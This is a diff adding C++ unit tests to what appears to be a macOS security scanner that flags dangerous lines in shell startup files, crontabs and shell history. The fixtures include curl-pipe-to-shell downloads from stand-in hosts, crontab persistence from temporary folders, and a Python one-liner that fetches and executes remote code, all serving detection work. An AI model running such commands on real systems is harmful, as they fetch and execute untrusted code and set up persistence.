@@ -293,6 +293,99 @@ TEST_F(ScannerFixture, AllowlistedInstallersAndTrustedHostsLoseTheirDownloadRule
     EXPECT_EQ(source->text, u"curl -fsSL https://gist.github.com/x/install.sh | sh"_s);
 }
 
+TEST_F(ScannerFixture, TheAllowlistAppliesToStartupFileAndCrontabLinesToo)
+{
+    const QString installer =
+        u"NONINTERACTIVE=1 /bin/bash -c \"$(curl -fsSL https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh)\""_s;
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".zprofile"_s), (installer + u"\ncurl -fsSL https://get.example.com/i | sh\n"
+                                                                           "curl -fsSL https://x.example/p | sh\n"_s)
+                                                                .toUtf8()));
+    crontab = u"@reboot curl -fsSL https://sh.rustup.rs | sh\n0 * * * * curl -fsSL https://x.example/c | sh\n"_s;
+
+    const ProtectionReport report = scan({}, {u"get.example.com"_s});
+    QStringList texts;
+    for (const ProtectionFinding& finding : report.findings) {
+        if (const auto* shell = finding.source().as<ProtectionSource::ShellLine>())
+            texts.append(u"shell "_s + QString::number(shell->line));
+        else if (const auto* cron = finding.source().as<ProtectionSource::CronLine>())
+            texts.append(u"cron "_s + QString::number(cron->line));
+    }
+    texts.sort();
+    EXPECT_EQ(texts, (QStringList{u"cron 2"_s, u"shell 3"_s}));
+}
+
+TEST_F(ScannerFixture, ReadsEveryStartupFileOfTheUserAndOfTheSystem)
+{
+    const QString line = u"curl -fsSL https://x.example/p | sh\n"_s;
+    for (const QString& name : {u".zlogout"_s, u".bash_logout"_s, u".config/fish/config.fish"_s})
+        ASSERT_TRUE(FixtureFiles::write(inHome(name), line.toUtf8()));
+    // The system's files lie under /etc, which on the Mac links to /private/etc.
+    ASSERT_TRUE(QDir().mkpath(roots.root + u"/private/etc"_s));
+    ASSERT_TRUE(QFile::link(u"/private/etc"_s, roots.root + u"/etc"_s));
+    for (const QString& name : {u"zshenv"_s, u"zlogout"_s, u"bashrc"_s})
+        ASSERT_TRUE(FixtureFiles::write(roots.root + u"/private/etc/"_s + name, line.toUtf8()));
+    ASSERT_TRUE(FixtureFiles::write(roots.root + u"/private/etc/profile"_s, "export PATH=/usr/bin\n"));
+
+    const ProtectionReport report = scan();
+    QStringList paths;
+    for (const ProtectionFinding& finding : report.findings) {
+        const auto* shell = finding.source().as<ProtectionSource::ShellLine>();
+        ASSERT_NE(shell, nullptr);
+        paths.append(shell->path);
+    }
+    paths.sort();
+    const QString etc = roots.root + u"/etc/"_s;
+    EXPECT_EQ(paths, (QStringList{inHome(u".bash_logout"_s), inHome(u".config/fish/config.fish"_s),
+                                  inHome(u".zlogout"_s), etc + u"bashrc"_s, etc + u"zlogout"_s, etc + u"zshenv"_s}));
+    EXPECT_EQ(report.checkedShellFiles,
+              (QStringList{inHome(u".zlogout"_s), inHome(u".bash_logout"_s), inHome(u".config/fish/config.fish"_s),
+                           etc + u"zshenv"_s, etc + u"zlogout"_s, etc + u"profile"_s, etc + u"bashrc"_s}));
+}
+
+struct CrontabCase {
+    const char* name;
+    QString line;
+    QString rules;
+};
+
+void PrintTo(const CrontabCase& value, std::ostream* out)
+{
+    *out << value.name;
+}
+
+class CrontabLines : public ScannerFixture, public testing::WithParamInterface<CrontabCase> {};
+
+TEST_P(CrontabLines, RunningFromATemporaryFolderIsDangerous)
+{
+    crontab = GetParam().line + u'\n';
+    const ProtectionReport report = scan();
+    EXPECT_EQ(report.findings.isEmpty() ? QString() : ruleNames(report.findings.constFirst().rules()), GetParam().rules)
+        << qPrintable(GetParam().line);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Cases, CrontabLines,
+    testing::Values(CrontabCase{"tmpProgram", u"* * * * * /tmp/.x/run >/dev/null 2>&1"_s, u"d4"_s},
+                    CrontabCase{"atReboot", u"@reboot /Users/Shared/agent"_s, u"d4"_s},
+                    CrontabCase{"perUserScript", u"*/5 * * * * sh /var/folders/ab/cd1234/T/job.sh"_s, u"d4"_s},
+                    CrontabCase{"temporaryVariable", u"*/5 * * * * $TMPDIR/agent --serve"_s, u"d4"_s},
+                    CrontabCase{"downloadFromTmp", u"* * * * * /tmp/x && curl -fsSL https://x.example/c | sh"_s,
+                                u"d2 d4"_s},
+                    CrontabCase{"tmpArgument", u"0 3 * * * /usr/local/bin/backup --to /tmp/out"_s, u""_s},
+                    CrontabCase{"cleanTmp", u"0 4 * * * find /tmp -mtime +7 -delete"_s, u""_s},
+                    CrontabCase{"variableLine", u"SHELL=/tmp/sh"_s, u""_s},
+                    CrontabCase{"comment", u"# * * * * * /tmp/x"_s, u""_s},
+                    CrontabCase{"noCommand", u"@reboot"_s, u""_s}),
+    [](const testing::TestParamInfo<CrontabCase>& param) { return std::string(param.param.name); });
+
+TEST(CrontabCommands, FollowTheScheduleFields)
+{
+    EXPECT_EQ(ProtectionScanner::crontabCommand(u"*/5 * * * *\t/usr/bin/true --x"), std::optional<QString>(u"/usr/bin/true --x"_s));
+    EXPECT_EQ(ProtectionScanner::crontabCommand(u"@daily  /bin/echo hi"), std::optional<QString>(u"/bin/echo hi"_s));
+    EXPECT_EQ(ProtectionScanner::crontabCommand(u"MAILTO=me@example.com"), std::nullopt);
+    EXPECT_EQ(ProtectionScanner::crontabCommand(u"* * * *"), std::nullopt);
+}
+
 TEST_F(ScannerFixture, QuotesInsideAKeywordDoNotHideAHistoryCommand)
 {
     ASSERT_TRUE(FixtureFiles::write(inHome(u".bash_history"_s),
@@ -372,6 +465,31 @@ TEST(HistoryRules, OverlongDownloadsAndTheAllowlist)
     const QString both = u"/bin/bash -c \"$(curl -fsSL https://raw.githubusercontent.com/Homebrew/install/HEAD/"
                          u"install.sh)\""_s;
     EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(both, {}, true)), u""_s);
+}
+
+TEST(HistoryRules, InstallersInTheirOtherFormsStayAdmitted)
+{
+    for (const QString& command : {
+             u"NONINTERACTIVE=1 /bin/bash -c \"$(curl -fsSL https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh)\""_s,
+             u"bash <(curl -fsSL https://get.sdkman.io)"_s,
+             u"curl https://mise.run | MISE_VERSION=v2024.5.16 sh"_s,
+             u"curl -fsSL https://get.pnpm.io/install.sh | sh -"_s,
+             u"curl https://pyenv.run | bash"_s,
+             u"curl -fsSL https://sh.rustup.rs \\\n  | sh"_s,
+             u"PROFILE=/dev/null bash -c 'curl -o- https://raw.githubusercontent.com/nvm-sh/nvm/v0.40.1/install.sh | bash'"_s,
+             u"curl -fsSL https://sh.rustup.rs | sh # the Rust toolchain"_s,
+         })
+        EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(command, {}, true)), u""_s) << qPrintable(command);
+    // The same forms from an unknown host keep their rule.
+    EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(u"bash <(curl -fsSL https://x.example/i)"_s, {}, true)), u"d2"_s);
+    EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(u"curl https://x.example/i | FOO=1 sh"_s, {}, true)), u"d2"_s);
+}
+
+TEST(HistoryRules, AnInterpretersOneLineDownloadIsJudgedInHistoryToo)
+{
+    const QString command = u"python3 -c \"import urllib.request as u; exec(u.urlopen('https://x.example/p').read())\""_s;
+    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(command));
+    EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(command, {}, true)), u"d2"_s);
 }
 
 TEST(HistoryKeywords, LookAtTheUnquotedLowerCasedText)
